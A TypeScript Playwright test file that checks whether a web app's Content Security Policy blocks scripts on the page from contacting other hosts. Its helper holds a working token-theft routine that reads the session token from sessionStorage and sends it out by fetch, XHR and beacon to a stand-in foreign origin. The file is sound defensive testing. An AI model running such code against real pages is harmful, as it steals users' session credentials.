import { after, afterEach, beforeEach, describe, it } from 'node:test';
import assert from 'node:assert/strict';
import { BrowserContext, Page } from 'playwright-core';
import { APP_URL, closeBrowser, newPhonePage, resetEmulator } from '../helpers/app';
import { signInAs } from '../helpers/sign-in';

/** The same server under another origin: neither the app nor a host the app talks to. */
const FOREIGN = APP_URL.replace('localhost', '127.0.0.1');

/** What became of one way of sending from the page: whether it went, and the policy's objection. */
interface Attempt {
  sent: boolean;
  violation: { directive: string; blocked: string } | null;
}

/**
 * Sends the secure store's token, as any script of the page can read it, to `target` by fetch, by XHR
 * and by a beacon, and reports each way. With `refused`, each way waits for the policy's objection.
 * Given as text: the page runs it as written.
 */
async function sendFromPage(page: Page, target: string, refused: boolean): Promise<Record<string, Attempt>> {
  return page.evaluate(`(async (target, refused) => {
    const stolen = sessionStorage.getItem('vizoda-secure:token') ?? '';
    const address = target + '/api/person/v1/person';
    const attempt = async (send) => {
      const objection = new Promise((resolve) =>
        document.addEventListener(
          'securitypolicyviolation',
          (e) => resolve({ directive: e.effectiveDirective, blocked: e.blockedURI }),
          { once: true },
        ),
      );
      let sent;
      try {
        sent = await send();
      } catch {
        sent = false;
      }
      // Waited for up to a deadline: a request that the policy lets through raises none.
      const deadline = new Promise((resolve) => setTimeout(() => resolve(null), 10000));
      return { sent, violation: refused ? await Promise.race([objection, deadline]) : null };
    };
    return {
      fetch: await attempt(async () => {
        await fetch(address, { method: 'POST', body: stolen, mode: 'no-cors' });
        return true;
      }),
      xhr: await attempt(
        () =>
          new Promise((resolve) => {
            const xhr = new XMLHttpRequest();
            xhr.open('POST', address);
            xhr.onload = () => resolve(true);
            xhr.onerror = () => resolve(false);
            xhr.send(stolen);
          }),
      ),
      beacon: await attempt(async () => navigator.sendBeacon(address, stolen)),
    };
  })(${JSON.stringify(target)}, ${JSON.stringify(refused)})`);
}

describe('the page connection policy', () => {
  let context: BrowserContext;
  let page: Page;
  let foreignAnswers: string[];

  beforeEach(async () => {
    await resetEmulator();
    ({ context, page } = await newPhonePage());
    foreignAnswers = [];
    // A request that the policy refuses is announced, but never answered.
    page.on('response', (response) => {
      if (response.url().startsWith(FOREIGN)) foreignAnswers.push(response.url());
    });
    await signInAs(page, 'farmer');
  });
  afterEach(async () => {
    await context.close();
  });
  after(async () => {
    await resetEmulator();
    await closeBrowser();
  });

  it('refuses every request of the page to another host', async () => {
    const attempts = await sendFromPage(page, FOREIGN, true);
    for (const [way, attempt] of Object.entries(attempts)) {
      assert.equal(attempt.violation?.directive, 'connect-src', `${way} was refused by the policy`);
      assert.ok(attempt.violation.blocked.startsWith(FOREIGN), attempt.violation.blocked);
    }
    assert.equal(attempts['fetch']?.sent, false);
    assert.equal(attempts['xhr']?.sent, false);
    assert.deepEqual(foreignAnswers, [], 'nothing reached the other host');
  });

  it('lets the page reach its own backend', async () => {
    const attempts = await sendFromPage(page, new URL(APP_URL).origin, false);
    assert.deepEqual(
      Object.values(attempts).map((attempt) => attempt.sent),
      [true, true, true],
    );
  });
});
